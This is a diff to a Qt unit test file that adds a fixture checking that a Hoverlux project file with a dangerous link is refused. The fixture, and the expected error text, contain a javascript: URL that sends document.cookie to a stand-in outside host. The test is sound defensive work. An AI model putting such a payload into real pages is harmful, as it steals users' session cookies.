@@ -189,6 +189,15 @@ private Q_SLOTS:
                                        << u"written by a newer Hoverlux"_s;
         QTest::newRow("missing key") << QByteArray(R"({"format": "hoverlux-project", "version": 1, "imageName": "x"})")
                                      << u"is missing"_s;
+        QTest::newRow("link that runs script")
+            << QByteArray(R"json({"format": "hoverlux-project", "version": 1, "imageName": "Go",
+                "primaryPicture": "off.gif", "secondaryPicture": null, "onClickPicture": null,
+                "useSecondaryPicture": false, "useOnClickPicture": false, "linkToUrl": true,
+                "url": "javascript:fetch('https://elsewhere.example/?'+document.cookie)", "linkTarget": "",
+                "horizontalSpace": "", "verticalSpace": "", "border": "", "alignment": "",
+                "useAltText": false, "altText": ""})json")
+            << u"its link \"javascript:fetch('https://elsewhere.example/?'+document.cookie)\" is a javascript: "
+               u"address, which could run script in the page"_s;
     }
 
     void refusedProjectChangesNothing()
